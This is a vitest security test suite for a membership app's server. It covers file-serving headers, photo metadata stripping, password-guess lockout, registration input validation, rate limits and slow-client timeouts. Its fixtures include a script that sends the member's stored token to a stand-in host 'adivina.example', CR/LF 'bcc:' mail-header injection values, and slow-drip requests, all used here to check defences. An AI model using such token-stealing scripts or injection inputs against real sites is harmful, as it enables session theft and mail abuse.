import { mkdirSync, mkdtempSync, writeFileSync } from 'node:fs';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import sharp from 'sharp';
import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import { mailTo } from './mail';
import { MAX_PHOTO_BYTES, PHOTO_MAX_SIDE } from './photos';
import { hashPasswordSync, type ScryptCost } from './secrets';
import { ENDPOINT } from './server';
import { FILE_CSP } from './static';
import { askFrom, start, TEST_COST, type Running, type TestOptions } from './testkit';


/**
 * The server of the test now running; the helpers use `api!`, so calling one before `begin` fails
 * with a TypeError.
 */
let api: Running | undefined;
afterEach(async () => {
  // Optional because a test may fail before its server is up; clearing the variable afterwards
  // keeps a later test from reaching a stopped server.
  await api?.stop();
  api = undefined;
});

async function begin(options: TestOptions = {}): Promise<Running> {
  api = await start(options);
  return api;
}

/** One protocol request from a chosen loopback address, since the limits count per client address. */
const ask = (fields: Record<string, string | number>, from = '127.0.0.1') => askFrom(api!.base, fields, { from });

/**
 * Writes the member directly, without the registration steps, and returns the new row id. The DNI
 * number is the same for everyone unless given, so a test that finds a member by DNI passes its
 * own. A test that raises the server's password cost passes the same cost here, so the stored hash
 * takes as long as the server's own.
 */
function addMember(usuario: string, pass: string, cost: ScryptCost = TEST_COST, extra: { email?: string; dni?: string } = {}): number {
  const insert = api!.server.db.prepare('INSERT INTO afiliado (usuario, pass_hash, dni, letra, email) VALUES (?, ?, ?, ?, ?)');
  return Number(insert.run(usuario, hashPasswordSync(pass, cost), extra.dni ?? '11111111', 'H', extra.email ?? `${usuario}@orva.example`).lastInsertRowid);
}

/**
 * Signs in through the protocol and fails the test at once if refused, so callers can rely on a
 * real id and token. The returned pair is spread straight into later requests.
 */
async function signIn(user: string, pass: string, from?: string): Promise<{ idAfiliado: number; token: string }> {
  const { body } = await ask({ action: 'login', user, pass }, from);
  expect(body.user).toBe('correct');
  return { idAfiliado: body.idAfiliado as number, token: body.token as string };
}

/**
 * Returns the first column of the first row, read from the database itself, so a test can tell
 * what was kept whatever the answer said.
 */
const count = (sql: string, ...values: unknown[]) => api!.server.db.prepare(sql).pluck().get(...values) as number;

describe('content files and photos', () => {
  // Made once while the tests are being collected and shared by the block; the tests only read
  // from it, so they do not affect one another.
  const dir = mkdtempSync(join(tmpdir(), 'orva-archivos-'));
  mkdirSync(join(dir, 'docs'));
  // a planted file that would read the member's token if it ran at the app's origin
  const steal = '<script>fetch("https://adivina.example/?t=" + localStorage.getItem("token"))</script>';
  // The bodies are tiny because only status and headers are checked; foto.png, for instance, is
  // just the eight bytes of the PNG signature.
  const files: Record<string, string | Buffer> = {
    'evil.svg': `<svg xmlns="http://www.w3.org/2000/svg"><script>${steal}</script></svg>`,
    'page.html': `<html>${steal}</html>`,
    'feed.xml': `<?xml version="1.0"?><x:script xmlns:x="http://www.w3.org/1999/xhtml">${steal}</x:script>`,
    'tool.js': 'alert(1)',
    'notes.txt': 'texto',
    'blob.bin': Buffer.from([0, 1, 2]),
    'sin-extension': steal,
    'foto.png': Buffer.from('89504e470d0a1a0a', 'hex'),
    'foto.jpg': Buffer.from('ffd8ffe0', 'hex'),
    'docs/bases.pdf': '%PDF-1.4',
    'docs/acta.docx': 'PK',
    'docs/horario.xlsx': 'PK',
  };
  for (const [name, body] of Object.entries(files)) writeFileSync(join(dir, name), body);

  // Sends an Origin header only when one is given, which Node's fetch allows. A header the server
  // did not send reads as null.
  const get = async (path: string, origin?: string) => {
    const res = await fetch(`${api!.base}${path}`, { headers: origin ? { origin } : {} });
    return { status: res.status, header: (name: string) => res.headers.get(name) };
  };

  // Each row holds the path, the expected content type and the expected disposition. Null means no
  // Content-Disposition header at all, so the browser may show the file instead of saving it.
  it.each([
    ['evil.svg', 'image/svg+xml', 'attachment'],
    ['page.html', 'text/html; charset=utf-8', 'attachment'],
    ['feed.xml', 'application/octet-stream', 'attachment'],
    ['tool.js', 'text/javascript; charset=utf-8', 'attachment'],
    ['notes.txt', 'text/plain; charset=utf-8', 'attachment'],
    ['blob.bin', 'application/octet-stream', 'attachment'],
    ['sin-extension', 'application/octet-stream', 'attachment'],
    ['foto.png', 'image/png', null],
    ['foto.jpg', 'image/jpeg', null],
    ['docs/bases.pdf', 'application/pdf', null],
    ['docs/acta.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', null],
    ['docs/horario.xlsx', 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', null],
  ])('serves /archivos/%s as %s, disposition %s, sandboxed and unreadable from other sites', async (name, type, disposition) => {
    await begin({ filesDir: dir });
    const res = await get(`/archivos/${name}`, 'https://adivina.example');
    expect(res.status).toBe(200);
    expect(res.header('content-type')).toBe(type);
    // Only the word before the first semicolon is compared, since the rest carries the file name;
    // an absent header becomes null to match the table.
    expect(res.header('content-disposition')?.split(';')[0] ?? null).toBe(disposition);
    expect(res.header('x-content-type-options')).toBe('nosniff');
    expect(res.header('access-control-allow-origin')).toBeNull();
    // The answer differs by asking origin, so caches must keep them apart; without Vary, a copy
    // fetched by one origin could be handed to another.
    expect(res.header('vary')).toMatch(/Origin/);
    if (name.endsWith('.pdf')) {
      // a browser's PDF viewer does not start in a sandboxed document; it still may fetch and run nothing
      expect(res.header('content-security-policy')).toBe("default-src 'none'; img-src 'self' data:; style-src 'unsafe-inline'");
    } else {
      expect(res.header('content-security-policy')).toBe(FILE_CSP);
    }
  });

  it('names the file in a download, keeping its name readable', async () => {
    await begin({ filesDir: dir });
    // The name is given twice: `filename` for older clients and the percent-encoded UTF-8 form
    // `filename*`, which can also carry letters outside ASCII.
    expect((await get('/archivos/evil.svg')).header('content-disposition')).toBe(`attachment; filename="evil.svg"; filename*=UTF-8''evil.svg`);
  });

  // Each row holds a label, the Origin sent and the expected Access-Control-Allow-Origin; null
  // means the header is absent, so a browser does not let that site's scripts read the file.
  it.each([
    ['the iOS shell', 'capacitor://localhost', 'capacitor://localhost'],
    ['the Android shell', 'https://localhost', 'https://localhost'],
    ['an origin the service lists', 'https://afiliados.orva.example', 'https://afiliados.orva.example'],
    ['another site', 'https://adivina.example', null],
    ['no origin at all', undefined, null],
  ])('lets %s read a file for the image cache: %s', async (_case, origin, allowed) => {
    await begin({ filesDir: dir, origins: ['https://afiliados.orva.example'] });
    expect((await get('/archivos/foto.png', origin)).header('access-control-allow-origin')).toBe(allowed);
  });

  it('serves a profile photo sandboxed, as a picture, readable only by the app', async () => {
    await begin();
    addMember('ana', 'clave');
    const me = await signIn('ana', 'clave');
    await uploadPhoto(me, await sharp({ create: { width: 8, height: 8, channels: 3, background: '#336' } }).jpeg().toBuffer());
    const [profile] = (await ask({ action: 'miperfil', ...me })).body as unknown as { url: string; fotoPerfil: { url: string }[] }[];
    // The profile gives the address in two parts, base and file name. `get` puts the server's base
    // in front itself, so only the path is kept.
    const path = new URL(profile.url + profile.fotoPerfil[0].url).pathname;
    for (const [origin, allowed] of [['https://adivina.example', null], ['capacitor://localhost', 'capacitor://localhost']] as const) {
      const res = await get(path, origin);
      expect(res.status).toBe(200);
      expect([res.header('content-type'), res.header('content-security-policy'), res.header('x-content-type-options')]).toEqual(['image/jpeg', FILE_CSP, 'nosniff']);
      expect(res.header('content-disposition')).toBeNull();
      expect(res.header('access-control-allow-origin')).toBe(allowed);
    }
  });
});

/**
 * Uploads a picture as the single file of a multipart form, with action, id and token in the query
 * string. The type defaults to image/jpeg even when a test sends PNG, WebP or GIF bytes, so a good
 * result there cannot depend on the claimed type being right.
 */
async function uploadPhoto(me: { idAfiliado: number; token: string }, data: Buffer, type = 'image/jpeg') {
  const form = new FormData();
  form.append('file', new Blob([new Uint8Array(data)], { type }), 'foto');
  const query = new URLSearchParams({ action: 'file', idAfiliado: String(me.idAfiliado), token: me.token });
  // No Content-Type is set by hand: fetch writes it together with the boundary it chose for the
  // form, and a fixed value would lack that boundary.
  const res = await fetch(`${api!.base}${ENDPOINT}?${query}`, { method: 'POST', body: form });
  return { status: res.status, body: (await res.json()) as Record<string, unknown> };
}

/**
 * An Exif block as a phone camera writes it: orientation 6 (the sensor was turned a quarter clockwise) and a
 * GPS position, 43°27'N 3°48'W.
 */
function exifWithGps(): Buffer {
  // The 140 bytes are laid out by hand: header at 0, main directory at 8, GPS directory at 38 and
  // the coordinates at 92, taking 12 numbers of 4 bytes (92 + 48 = 140). The bytes left at zero
  // after each directory say that no further one follows.
  const tiff = Buffer.alloc(140);
  // "II" declares little-endian numbers, which is why the writes into this buffer use the LE
  // forms.
  tiff.write('II', 0, 'latin1');
  tiff.writeUInt16LE(42, 2);
  tiff.writeUInt32LE(8, 4);
  // Writes one 12-byte directory entry: tag, type, count, then a value or the offset where the
  // value lies. A type 3 value is 16 bits wide and sits in the first two of the last four bytes;
  // the other types used here fill all four.
  const entry = (at: number, tag: number, type: number, n: number, value: number) => {
    tiff.writeUInt16LE(tag, at);
    tiff.writeUInt16LE(type, at + 2);
    tiff.writeUInt32LE(n, at + 4);
    if (type === 3) tiff.writeUInt16LE(value, at + 8);
    else tiff.writeUInt32LE(value, at + 8);
  };
  tiff.writeUInt16LE(2, 8);
  entry(10, 0x0112, 3, 1, 6); // orientation
  entry(22, 0x8825, 4, 1, 38); // where the GPS entries are
  tiff.writeUInt16LE(4, 38);
  entry(40, 0x0001, 2, 2, 0);
  // Two characters fit inside the entry, so they go into its value field (40 + 8 = 48) over the
  // zero written just before; "W" goes to 64 + 8 = 72 likewise.
  tiff.write('N\0', 48, 'latin1');
  entry(52, 0x0002, 5, 3, 92);
  entry(64, 0x0003, 2, 2, 0);
  tiff.write('W\0', 72, 'latin1');
  entry(76, 0x0004, 5, 3, 116);
  // Pairs of numerator and denominator for degrees, minutes and seconds: 43/1, 27/1, 0/1 at 92 for
  // the latitude, then 3/1, 48/1, 0/1 at 116 for the longitude.
  [43, 1, 27, 1, 0, 1, 3, 1, 48, 1, 0, 1].forEach((n, i) => tiff.writeUInt32LE(n, 92 + 4 * i));
  const body = Buffer.concat([Buffer.from('Exif\0\0', 'latin1'), tiff]);
  const head = Buffer.from([0xff, 0xe1, 0, 0]);
  // JPEG segment lengths are big-endian and count their own two bytes but not the marker: 6 + 140
  // + 2 = 148.
  head.writeUInt16BE(body.length + 2, 2);
  return Buffer.concat([head, body]);
}

/** A picture of one colour, which compresses to a small file whatever its size. */
const flat = (width: number, height: number) => sharp({ create: { width, height, channels: 3, background: '#2a6' } });

/** A JPEG straight from a camera: the Exif block right after the start marker. */
async function cameraJpeg(width: number, height: number): Promise<Buffer> {
  const plain = await sharp({ create: { width, height, channels: 3, background: '#2a6' } }).jpeg().toBuffer();
  // The first two bytes are the start marker; the block is slipped in behind them and the rest of
  // the picture follows unchanged.
  return Buffer.concat([plain.subarray(0, 2), exifWithGps(), plain.subarray(2)]);
}

describe('profile photos are drawn again', () => {
  // Filled in beforeAll, after the table below has been built, so the rows hold functions that
  // read it only when their test runs.
  let camera: Buffer;
  beforeAll(async () => {
    camera = await cameraJpeg(2400, 1200);
    // the fixture itself carries what must not survive
    expect(await sharp(camera).metadata()).toMatchObject({ orientation: 6, width: 2400, height: 1200 });
    expect(camera.includes(Buffer.from('Exif\0\0', 'latin1'))).toBe(true);
  });

  it.each<[string, () => Promise<Buffer>, string, { width: number; height: number; format: string }]>([
    ['a camera JPEG with a GPS position, taken turned', () => Promise.resolve(camera), 'image/jpeg', { width: 512, height: PHOTO_MAX_SIDE, format: 'jpeg' }],
    ['a large PNG with transparency', () => sharp({ create: { width: 3000, height: 1500, channels: 4, background: { r: 0, g: 0, b: 0, alpha: 0.3 } } }).png().toBuffer(), 'image/png', { width: PHOTO_MAX_SIDE, height: 512, format: 'png' }],
    ['a small opaque WebP', () => sharp({ create: { width: 300, height: 200, channels: 3, background: '#888' } }).webp().toBuffer(), 'image/jpeg', { width: 300, height: 200, format: 'jpeg' }],
    ['a GIF (its first frame; GIFs decode with an alpha channel)', () => sharp({ create: { width: 60, height: 40, channels: 3, background: '#f00' } }).gif().toBuffer(), 'image/png', { width: 60, height: 40, format: 'png' }],
    ['a 16-bit interlaced PNG, brought to 8 bits', () => flat(1600, 1200).toColourspace('rgb16').png({ progressive: true }).toBuffer(), 'image/jpeg', { width: PHOTO_MAX_SIDE, height: 768, format: 'jpeg' }],
    ['a CMYK progressive JPEG, brought to sRGB', () => flat(1200, 1600).toColourspace('cmyk').jpeg({ progressive: true }).toBuffer(), 'image/jpeg', { width: 768, height: PHOTO_MAX_SIDE, format: 'jpeg' }],
    ['a 48-Mpixel phone photo', () => flat(8000, 6000).jpeg({ quality: 90 }).toBuffer(), 'image/jpeg', { width: PHOTO_MAX_SIDE, height: 768, format: 'jpeg' }],
    ['a 48-Mpixel progressive photo', () => flat(6000, 8000).jpeg({ quality: 90, progressive: true }).toBuffer(), 'image/jpeg', { width: 768, height: PHOTO_MAX_SIDE, format: 'jpeg' }],
  ])('keeps %s upright, within the size bound, with no metadata', async (_case, picture, type, shape) => {
    await begin();
    addMember('ana', 'clave');
    const me = await signIn('ana', 'clave');
    expect((await uploadPhoto(me, await picture())).status).toBe(200);
    const [profile] = (await ask({ action: 'miperfil', ...me })).body as unknown as { url: string; fotoPerfil: { url: string }[] }[];
    const served = await fetch(profile.url + profile.fotoPerfil[0].url);
    expect(served.headers.get('content-type')).toBe(type);
    const kept = Buffer.from(await served.arrayBuffer());
    const meta = await sharp(kept).metadata();
    expect(meta).toMatchObject({ ...shape, space: 'srgb', depth: 'uchar' });
    expect([meta.exif, meta.orientation, meta.icc, meta.xmp]).toEqual([undefined, undefined, undefined, undefined]);
    expect(kept.includes(Buffer.from('Exif', 'latin1'))).toBe(false);
  });

  it.each([
    ['a picture declaring more pixels than any camera takes', async () => {
      // a tiny PNG that says it is 20000 × 20000
      const png = await sharp({ create: { width: 1, height: 1, channels: 3, background: '#000' } }).png().toBuffer();
      // In a PNG the width is at byte 16 and the height at byte 20, big-endian. The signature
      // stays intact, so the file still looks like a PNG, but it now declares 400 million pixels
      // against the 100 million that photos.ts agrees to decode.
      png.writeUInt32BE(20000, 16);
      png.writeUInt32BE(20000, 20);
      return png;
    }],
    ['a JPEG cut after its first bytes', async () => (await cameraJpeg(64, 64)).subarray(0, 200)],
  ])('refuses %s with 415 and keeps nothing', async (_case, picture) => {
    await begin();
    addMember('ana', 'clave');
    const me = await signIn('ana', 'clave');
    const res = await uploadPhoto(me, await picture());
    expect(res).toMatchObject({ status: 415, body: { error: 'notPicture' } });
    // The refusal must leave no row behind, not merely answer with an error.
    expect(count('SELECT count(*) FROM foto_perfil')).toBe(0);
  });

  // small files whose decoding would hold more than one decode may (each about 450 MB)
  it.each([
    ['a 64-Mpixel 16-bit interlaced PNG', () => flat(8000, 8000).toColourspace('rgb16').png({ progressive: true }).toBuffer()],
    ['a 64-Mpixel CMYK progressive JPEG', async () => {
      // drawn small, then its frame header says 8000 × 8000: the size is read from there, before any decoding
      const jpeg = await flat(64, 64).toColourspace('cmyk').jpeg({ progressive: true }).toBuffer();
      const frame = jpeg.indexOf(Buffer.from([0xff, 0xc2]));
      jpeg.writeUInt16BE(8000, frame + 5);
      jpeg.writeUInt16BE(8000, frame + 7);
      expect(await sharp(jpeg).metadata()).toMatchObject({ width: 8000, height: 8000, space: 'cmyk', isProgressive: true });
      return jpeg;
    }],
  ])('refuses %s undecoded with 413 and keeps nothing', async (_case, picture) => {
    await begin();
    addMember('ana', 'clave');
    const me = await signIn('ana', 'clave');
    const data = await picture();
    expect(data.length).toBeLessThan(MAX_PHOTO_BYTES);
    const res = await uploadPhoto(me, data);
    expect(res).toMatchObject({ status: 413, body: { error: 'tooManyPixels' } });
    expect(count('SELECT count(*) FROM foto_perfil')).toBe(0);
  });
});

describe('password change guessing', () => {
  const change = (me: { idAfiliado: number; token: string }, lastPass: string, newPass = 'nueva') =>
    ask({ action: 'changePass', ...me, lastPass, newPass });
  // Asks the server whether a session still stands, without trying any password.
  const live = async (me: { idAfiliado: number; token: string }) => (await ask({ action: 'checkUserLogin', ...me })).body.response === 'ok';

  it('ends the session at the 5th wrong current password, counting over all the member’s sessions, until the member signs in again', async () => {
    await begin();
    addMember('ana', 'clave');
    const phone = await signIn('ana', 'clave');
    const tablet = await signIn('ana', 'clave');
    // Three wrong tries on the phone and one on the tablet make four for the member; the fifth, on
    // the tablet, ends the tablet's session only, as the next check shows.
    for (let i = 0; i < 3; i++) expect((await change(phone, 'mala')).body).toEqual({ response: 'notLast' });
    expect((await change(tablet, 'mala')).body).toEqual({ response: 'notLast' });
    expect([await live(phone), await live(tablet)]).toEqual([true, true]);
    expect((await change(tablet, 'mala')).body).toEqual({ response: 'notLast' });
    expect([await live(phone), await live(tablet)]).toEqual([true, false]);
    // while locked even the right password is not tried, and the asking session ends too
    expect((await change(phone, 'clave')).body).toEqual({ response: 'notLast' });
    expect(await live(phone)).toBe(false);
    // The new password does not sign in, which proves that the change asked for while locked was
    // not carried out.
    expect((await ask({ action: 'login', user: 'ana', pass: 'nueva' })).body.user).toBe('error');
    // signing in again shows the password is known: the change goes through
    const again = await signIn('ana', 'clave');
    expect((await change(again, 'clave')).body).toEqual({ response: 'ok' });
    await signIn('ana', 'nueva');
  });

  it('keeps counting across another process on the same file', async () => {
    const file = join(mkdtempSync(join(tmpdir(), 'orva-cambio-')), 'orva.sqlite');
    await begin({ db: file });
    addMember('ana', 'clave');
    const me = await signIn('ana', 'clave');
    // Four wrong tries here leave the member one short of the limit, so the single try at the
    // second server is the fifth.
    for (let i = 0; i < 4; i++) await change(me, 'mala');
    // The afterEach hook stops only the server held in `api`, so this second one is stopped in the
    // finally block. It is addressed with fetch because `ask` talks to the first.
    const other = await start({ db: file });
    try {
      const res = await fetch(`${other.base}${ENDPOINT}?${new URLSearchParams({ action: 'changePass', idAfiliado: String(me.idAfiliado), token: me.token, lastPass: 'mala', newPass: 'x' })}`);
      expect(await res.json()).toEqual({ response: 'notLast' });
      // Asked at the first server, though the fifth wrong try went to the second: both the count
      // and the end of the session have to carry over between them.
      expect(await live(me)).toBe(false);
    } finally {
      await other.stop();
    }
  });

  it('holds one hashing place per member: while one member floods wrong guesses, another member’s sign-in is answered among the first', async () => {
    // a cost at which each hash takes a while, so the queue's order shows
    const cost: ScryptCost = { N: 2 ** 14, r: 8, p: 1 };
    await begin({ passwordCost: cost });
    addMember('ana', 'clave', cost);
    addMember('luis', 'clave de luis', cost);
    const ana = await signIn('ana', 'clave');
    const answered: string[] = [];
    const flood = Array.from({ length: 40 }, () => change(ana, 'mala').then(() => answered.push('ana')));
    // Gives the flood a head start, so that luis asks while ana's requests are already waiting.
    await new Promise((resolve) => setTimeout(resolve, 20));
    const luis = ask({ action: 'login', user: 'luis', pass: 'clave de luis' }).then((res) => {
      answered.push('luis');
      return res;
    });
    expect((await luis).body.user).toBe('correct');
    await Promise.all(flood);
    // shared fairly, luis waits for at most one of ana's hashes; in one queue he would wait behind all forty
    expect(answered.indexOf('luis') / 40).toBeLessThan(0.25);
  }, 30_000);
});

describe('registration limits and inputs', () => {
  const person = (n: number, extra: Record<string, string> = {}) => ({
    action: 'register2', dni: `6000${String(n).padStart(4, '0')}T`, email: `persona${n}@correo.example`, nombre: 'Pablo',
    apellidos: 'Ruiz', telefono: '611000000', centroTrabajo: '', categoria: '2', ...extra,
  });
  const requests = () => count('SELECT count(*) FROM solicitud_registro');
  // Outgoing mail is counted as rows in a table, so no mail has to be delivered for these tests.
  const mails = () => count('SELECT count(*) FROM correo_saliente');

  it.each([
    ['an e-mail with CR/LF and a bcc: line', { email: 'persona@correo.example\r\nbcc: todos@orva.example' }],
    ['an e-mail with a bare LF', { email: 'persona@correo.example\nx' }],
    ['two addresses', { email: 'a@x.example,b@y.example' }],
    ['two addresses with a semicolon', { email: 'a@x.example;b@y.example' }],
    ['no address at all', { email: 'no-es-un-correo' }],
    ['an address with a display name', { email: 'Pablo <p@correo.example>' }],
    ['an address without a domain', { email: 'p@correo' }],
    ['a name with a line break', { nombre: 'Pablo\nRuiz' }],
    ['a surname with a NUL', { apellidos: 'Ruiz\u0000' }],
    ['a telephone with a tab', { telefono: '611\t000000' }],
    ['a DNI with DEL', { dni: '60000001T\u007f' }],
    ['a C1 control character', { nombre: 'Pablo\u0085' }],
    ['a Unicode line separator', { apellidos: 'Ruiz\u2028Gil' }],
  ])('refuses a non-member request with %s: nothing stored, nothing mailed', async (_case, extra) => {
    await begin({ demo: true });
    // Only the field under test differs from an applicant accepted elsewhere in this block, so the
    // refusal can be put down to that field. Line breaks matter most in the address, where the
    // text after one could become a mail header of its own.
    expect((await ask(person(1, extra))).body).toEqual({ error: 'invalid' });
    expect([requests(), mails()]).toEqual([0, 0]);
  });

  it.each([
    ['CR/LF and a bcc: line', 'demo@orva.example\r\nbcc: todos@orva.example'],
    ['two addresses', 'demo@orva.example,otro@orva.example'],
    ['a control character in the DNI', 'demo@orva.example'],
  ])('refuses a member request with %s as not matching', async (_case, email) => {
    await begin({ demo: true });
    // The third row has a good address; its control character goes into the DNI instead, chosen by
    // the word "DNI" in the row's title, so renaming that row would change what it tests.
    const dni = _case.includes('DNI') ? '12345678Z\u0001' : '12345678Z';
    // The answer is the general "data", unlike the "invalid" a non-member request gets for
    // malformed input.
    expect((await ask({ action: 'register', dni, email, fechanacimiento: '' })).body).toEqual({ error: 'data' });
    expect([requests(), mails()]).toEqual([0, 0]);
  });

  it('accepts ordinary addresses, plus signs and subdomains included', async () => {
    await begin({ demo: true });
    for (const [n, email] of [[1, 'pablo.ruiz+orva@correo.example'], [2, 'p_r-1@mail.hospital.example']] as const) {
      expect((await ask(person(n, { email }))).body).toEqual({ error: 'correct' });
    }
    expect(requests()).toBe(2);
  });

  // each row: requests sent (all answered as sent), and what is kept of them
  it.each<[string, () => Record<string, string>[], (n: number) => string, { requests: number; mails: number }]>([
    ['one member asking 40 times from one address: one request, 3 mails', () => Array(40).fill({ action: 'register', dni: '12345678Z', email: 'demo@orva.example', fechanacimiento: '' }), () => '127.0.0.1', { requests: 1, mails: 3 }],
    ['one member asking 40 times from 40 addresses: still one request, 3 mails', () => Array(40).fill({ action: 'register', dni: '12345678Z', email: 'demo@orva.example', fechanacimiento: '' }), (i) => `127.0.4.${i + 1}`, { requests: 1, mails: 3 }],
    ['300 non-member requests from one address: 10 kept', () => Array.from({ length: 300 }, (_, i) => person(i)), () => '127.0.0.1', { requests: 10, mails: 10 }],
    ['12 non-member requests from 12 addresses: all kept', () => Array.from({ length: 12 }, (_, i) => person(i)), (i) => `127.0.5.${i + 1}`, { requests: 12, mails: 12 }],
  ])('%s', async (_case, sent, from, kept) => {
    // all sent at once, each on a connection of its own: more than one address may hold open by default
    await begin({ demo: true, connections: { perAddress: 1000 } });
    const answers = await Promise.all(sent().map((fields, i) => ask(fields, from(i))));
    expect(new Set(answers.map((a) => a.body.error))).toEqual(new Set(['correct']));
    expect({ requests: requests(), mails: mails() }).toEqual(kept);
  });

  it('keeps nothing more for a DNI or an e-mail past its 3 an hour, whichever of the two it is', async () => {
    await begin({ demo: true });
    const member = (email: string) => ({ ...person(0), dni: '12345678Z', email });
    const toMember = () => mailTo(api!.server.db, 'demo@orva.example').length;
    // three asks with the member's DNI use up both the DNI's and the e-mail's allowance
    for (let i = 0; i < 3; i++) await ask(member('curioso@correo.example'), `127.0.6.${i + 1}`);
    expect(toMember()).toBe(3);
    const answers = [
      // a fresh e-mail, but the DNI is spent: the member is not mailed a 4th time
      await ask(member('otro@correo.example'), '127.0.6.8'),
      // a fresh DNI, but the e-mail is spent: no request is kept for it
      await ask(person(7, { email: 'curioso@correo.example' }), '127.0.6.9'),
      // both fresh: kept
      await ask(person(8), '127.0.6.10'),
    ];
    expect(answers.map((a) => a.body)).toEqual(Array(3).fill({ error: 'correct' }));
    expect(toMember()).toBe(3);
    expect(count("SELECT count(*) FROM solicitud_registro WHERE email = 'curioso@correo.example'")).toBe(0);
    expect(count("SELECT count(*) FROM solicitud_registro WHERE email = 'persona8@correo.example'")).toBe(1);
  });

  it('counts an address past its limit again after an hour', async () => {
    // The server reads time through this variable, so the test can move an hour ahead without
    // waiting.
    let clock = Date.UTC(2026, 0, 10, 9);
    await begin({ demo: true, now: () => clock });
    // Eleven different applicants from one address: the first ten are kept and the eleventh is
    // not.
    for (let i = 0; i < 11; i++) await ask(person(i));
    expect(requests()).toBe(10);
    clock += 60 * 60_000;
    // Applicant 20 has a DNI not used before, so being kept depends on the passed hour alone.
    expect((await ask(person(20))).body).toEqual({ error: 'correct' });
    expect(requests()).toBe(11);
  });
});

describe('slow clients', () => {
  /** Sends raw bytes on one connection, `drip` more one at a time; resolves with what came back once the server closes it. */
  function raw(head: string, drip = '', everyMs = 100): Promise<string> {
    const { port } = new URL(api!.base);
    return new Promise((resolve) => {
      const socket = connect(Number(port), '127.0.0.1');
      let received = '';
      let timer: NodeJS.Timeout | undefined;
      socket.on('connect', () => {
        // Sends the head in one piece, then one character per tick. Once the text runs out the
        // ticks do nothing, and the timer is cleared when the connection closes.
        socket.write(head);
        let i = 0;
        if (drip) timer = setInterval(() => (i < drip.length ? socket.write(drip[i++]) : undefined), everyMs);
      });
      socket.setEncoding('latin1');
      socket.on('data', (chunk: string) => (received += chunk));
      // The server may cut the connection while bytes are still being written; an error event
      // without a listener would be thrown. The close event still follows and settles the promise.
      socket.on('error', () => undefined);
      socket.on('close', () => {
        clearInterval(timer);
        resolve(received);
      });
    });
  }

  // a signed-in member's, so the body is read rather than refused at once
  let session = '';
  const upload = (length: number) =>
    `POST ${ENDPOINT}?action=file&${session} HTTP/1.1\r\nHost: x\r\nContent-Type: multipart/form-data; boundary=b\r\nContent-Length: ${length}\r\n\r\n`;

  it.each<[string, () => string, string, RegExp]>([
    ['headers that never end', () => `GET ${ENDPOINT}?action=initialItems HTTP/1.1\r\nHost: x\r\n`, '', /^HTTP\/1\.1 408 /],
    ['headers sent one byte at a time', () => `GET ${ENDPOINT}?action=initialItems HTTP/1.1\r\n`, 'X-Slow: ' + 'a'.repeat(200), /^HTTP\/1\.1 408 /],
    ['an upload body sent one byte at a time', () => upload(1000), '-'.repeat(1000), /^HTTP\/1\.1 408 /],
    ['an upload shorter than its Content-Length', () => upload(5000) + '--b\r\n', '', /^HTTP\/1\.1 408 /],
    // the answer went out before the body was due; the connection is still not held
    ['a request shorter than its Content-Length', () => `GET ${ENDPOINT}?action=initialItems HTTP/1.1\r\nHost: x\r\nContent-Length: 100\r\n\r\nab`, '', /^HTTP\/1\.1 200 /],
  ])('closes a connection with %s, answering as shown', async (_case, head, drip, answer) => {
    await begin({ demo: true, timeouts: { headersMs: 300, bodyMs: 600 } });
    const me = await signIn('demo', 'demo');
    session = `idAfiliado=${me.idAfiliado}&token=${me.token}`;
    expect(await raw(head(), drip)).toMatch(answer);
  }, 20_000);

  it('still serves a request that keeps within the bounds', async () => {
    await begin({ demo: true, timeouts: { headersMs: 300, bodyMs: 600 } });
    // "Connection: close" makes the server hang up after answering; otherwise `raw` would wait on
    // a kept-alive connection. The pattern uses [\s\S] because a plain dot does not cross the line
    // breaks between headers and body.
    expect(await raw(`GET ${ENDPOINT}?action=checkUserLogin HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n`)).toMatch(/^HTTP\/1\.1 200 [\s\S]*"response":"error"/);
  });
});

describe('push codes and recovery mail', () => {
  it.each([
    ['an ordinary code', 'fcm:APA91b-x_Y', true],
    ['4096 printable characters', 'p'.repeat(4096), true],
    ['4097 characters', 'p'.repeat(4097), false],
    ['a line break', 'abc\r\ndef', false],
    ['a NUL', 'abc\u0000', false],
    ['letters outside ASCII', 'código', false],
  ])('signs in with %s as push code, keeping it only if it is one', async (_case, pushcode, keptCode) => {
    await begin();
    const id = addMember('ana', 'clave');
    expect((await ask({ action: 'login', user: 'ana', pass: 'clave', pushcode })).body.user).toBe('correct');
    // A code that does not qualify leaves the column null while the sign-in itself still succeeds.
    expect(api!.server.db.prepare('SELECT pushcode FROM afiliado WHERE id = ?').pluck().get(id)).toBe(keptCode ? pushcode : null);
  });

  it('records the mail of every recovery it answers as sent and keeps, never a password', async () => {
    await begin();
    addMember('ana', 'clave secreta', TEST_COST, { email: 'ana@orva.example', dni: '87654321' });
    const recover = (dni: string) => ask({ action: 'recover', email: 'Ana@orva.example', dni });
    // A DNI that does not match is told so and produces no mail, which the next check confirms.
    expect((await recover('00000000T')).body).toEqual({ error: 'data' });
    expect(mailTo(api!.server.db, 'ana@orva.example')).toHaveLength(0);
    for (let i = 0; i < 4; i++) expect((await recover('87654321h')).body).toEqual({ error: 'correct' });
    // three kept an hour per member, as the requests themselves
    const sent = mailTo(api!.server.db, 'ana@orva.example');
    expect(sent).toHaveLength(3);
    expect(sent[0].cuerpo).toContain('Su usuario es ana');
    expect(sent.map((m) => m.cuerpo).join(' ')).not.toContain('clave secreta');
  });
});
